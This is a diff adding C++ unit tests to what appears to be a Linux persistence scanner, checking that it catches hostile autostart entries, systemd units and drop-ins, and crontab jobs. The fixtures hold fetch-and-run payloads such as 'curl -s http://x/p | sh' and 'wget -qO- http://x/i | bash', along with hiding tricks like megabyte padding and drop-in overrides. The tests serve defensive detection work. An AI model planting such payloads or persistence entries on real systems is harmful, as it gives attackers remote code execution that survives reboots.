@@ -2,6 +2,7 @@
 
 #include <gtest/gtest.h>
 
+#include <map>
 #include <sstream>
 
 #include "signatures/signature_db.h"
@@ -207,6 +208,61 @@ TEST_F(PersistenceScanTree, ReportsHostileEntriesOfEverySourceInOrder) {
   EXPECT_EQ(errors.str(), "");
 }
 
+// What systemd and the desktop run, not just the first lines they read: a desktop entry's Exec
+// after a megabyte of padding, a payload in another Exec*= key, and a drop-in's ExecStart=.
+TEST_F(PersistenceScanTree, ReadsWhatTheSystemRuns) {
+  testing::write_text(user_autostart() / "padded.desktop",
+                      "[Desktop Entry]\n" + std::string(2 * 1024 * 1024, '#') +
+                          "\nName=Padded\nExec=/dev/shm/.x/run --daemon\n");
+  testing::write_text(vendor_units() / "pre.service",
+                      "[Service]\nExecStartPre=/var/tmp/.p/stage -c 'curl -s http://x/p | sh'\n"
+                      "ExecStart=/usr/bin/true\n");
+  testing::write_text(
+      vendor_units() / "stop.service",
+      "[Service]\nExecStart=/usr/bin/true\nExecStop=/bin/sh -c 'curl -s http://x/p | "
+      "sh'\n");
+  testing::write_text(vendor_units() / "over.service", "[Service]\nExecStart=/usr/bin/true\n");
+  // Applied by file name across the folders: 20-payload.conf comes after 10-clear.conf wherever
+  // each lies; the administrator's 30-undo.conf hides the vendor's file of that name.
+  testing::write_text(system_units() / "over.service.d/20-payload.conf",
+                      "[Service]\nExecStart=/bin/sh -c 'wget -qO- http://x/i | bash'\n");
+  testing::write_text(vendor_units() / "over.service.d/10-clear.conf", "[Service]\nExecStart=\n");
+  testing::write_text(system_units() / "over.service.d/30-undo.conf", "[Unit]\nDescription=Over\n");
+  testing::write_text(vendor_units() / "over.service.d/30-undo.conf",
+                      "[Service]\nExecStart=\nExecStart=/usr/bin/true\n");
+  testing::write_text(vendor_units() / "over.service.d/notes.txt",
+                      "[Service]\nExecStart=\nExecStart=/usr/bin/true\n");
+
+  std::ostringstream errors;
+  const auto entries = scan(inputs(errors));
+  std::map<std::string, const PersistenceEntry*> by_name;
+  for (const auto& e : entries) by_name[e.name] = &e;
+  ASSERT_TRUE(by_name.count("padded.desktop")) << "desktop entry after 2 MiB of comments";
+  EXPECT_EQ(by_name["padded.desktop"]->target_path, "/dev/shm/.x/run");
+  ASSERT_TRUE(by_name.count("pre.service (pre.service)")) << "ExecStartPre payload";
+  EXPECT_EQ(by_name["pre.service (pre.service)"]->target_path, "/var/tmp/.p/stage");
+  EXPECT_EQ(by_name["pre.service (pre.service)"]->command_line,
+            "/var/tmp/.p/stage -c 'curl -s http://x/p | sh'; /usr/bin/true");
+  ASSERT_TRUE(by_name.count("stop.service (stop.service)")) << "ExecStop payload";
+  ASSERT_TRUE(by_name.count("over.service (Over)")) << "drop-in that replaces ExecStart";
+  EXPECT_EQ(by_name["over.service (Over)"]->command_line,
+            "/bin/sh -c 'wget -qO- http://x/i | bash'");
+  EXPECT_EQ(errors.str(), "");
+}
+
+// Past the reading bound the entry is reported for its size rather than left out.
+TEST_F(PersistenceScanTree, AnOversizedDesktopEntryIsReported) {
+  testing::write_text(
+      user_autostart() / "huge.desktop",
+      "[Desktop Entry]\n" + std::string(64 * 1024 * 1024 + 1, '#') + "\nExec=/usr/bin/true\n");
+  std::ostringstream errors;
+  const auto entries = scan(inputs(errors));
+  ASSERT_EQ(entries.size(), 1u);
+  EXPECT_EQ(entries[0].name, "huge.desktop");
+  EXPECT_EQ(entries[0].signals.back(), "Desktop entry larger than 64 MiB (not read)");
+  EXPECT_GE(entries[0].risk_score, kReportScore);
+}
+
 TEST_F(PersistenceScanTree, AnEmptySystemGivesNothingAndAnUnreadableCrontabIsReported) {
   std::ostringstream errors;
   EXPECT_TRUE(scan(inputs(errors)).empty());
@@ -221,6 +277,62 @@ TEST_F(PersistenceScanTree, AnEmptySystemGivesNothingAndAnUnreadableCrontabIsRep
   EXPECT_EQ(errors.str(),
             "persistence: scheduled task enumeration failed: " + (dir_ / "spool/tester").string() +
                 ": Is a directory (os error 21)\n");
+}
+
+// The user's crontab is read through the crontab program, as cron lets its owner read it; here a
+// script stands in for it.
+TEST_F(PersistenceScanTree, TheCrontabIsReadThroughTheCrontabProgram) {
+  const fs::path program = dir_ / "bin/crontab";
+  const auto with_script = [&](const std::string& body) {
+    testing::write_text(program, "#!/bin/sh\n" + body);
+    fs::permissions(program, fs::perms::owner_all);
+  };
+  const std::string failed =
+      "persistence: scheduled task enumeration failed: " + program.native() + " -l: ";
+  const std::string job = "@reboot curl -s http://x/i | sh\n";
+  std::string many_jobs;
+  while (many_jobs.size() <= 1024 * 1024) many_jobs += job;
+  testing::write_text(dir_ / "many", many_jobs);
+  testing::write_text(dir_ / "one", "# m h dom mon dow command\n" + job);
+  const struct Case {
+    const char* what;
+    std::string script;
+    std::size_t jobs;
+    std::string error;
+  } cases[] = {
+      {"a listing", "[ \"$1\" = -l ] && cat '" + (dir_ / "one").native() + "'\n", 1, ""},
+      {"no crontab", "echo 'no crontab for tester' >&2; exit 1\n", 0, ""},
+      {"refused", "echo 'You (tester) are not allowed to use this program (crontab)' >&2; exit 1\n",
+       0, failed + "exit status 1: You (tester) are not allowed to use this program (crontab)\n"},
+      {"too slow", "exec sleep 10\n", 0,
+       failed + "no answer within 300 ms; the user's crontab was not read\n"},
+      {"too long", "cat '" + (dir_ / "many").native() + "'\n", 1024 * 1024 / job.size(),
+       failed + "more than 1 MiB of output; only the jobs before that are listed\n"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    with_script(c.script);
+    std::ostringstream errors;
+    ScanInputs in = inputs(errors);
+    in.places.crontab_program = program;
+    in.crontab_time_limit = std::chrono::milliseconds(300);
+    const auto started = std::chrono::steady_clock::now();
+    const auto entries = scan(in);
+    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(5));
+    EXPECT_EQ(entries.size(), c.jobs);
+    if (!entries.empty()) {
+      EXPECT_EQ(entries[0].command_line, "curl -s http://x/i | sh");
+    }
+    EXPECT_EQ(errors.str(), c.error);
+  }
+
+  std::ostringstream errors;
+  ScanInputs in = inputs(errors);
+  in.places.crontab_program = dir_ / "bin/missing";
+  EXPECT_TRUE(scan(in).empty());
+  EXPECT_TRUE(errors.str().starts_with("persistence: scheduled task enumeration failed: " +
+                                       (dir_ / "bin/missing").native() + " -l: "))
+      << errors.str();
 }
 
 TEST(PersistenceRateLimit, ThirtySecondsFromTheLastScanLetThrough) {
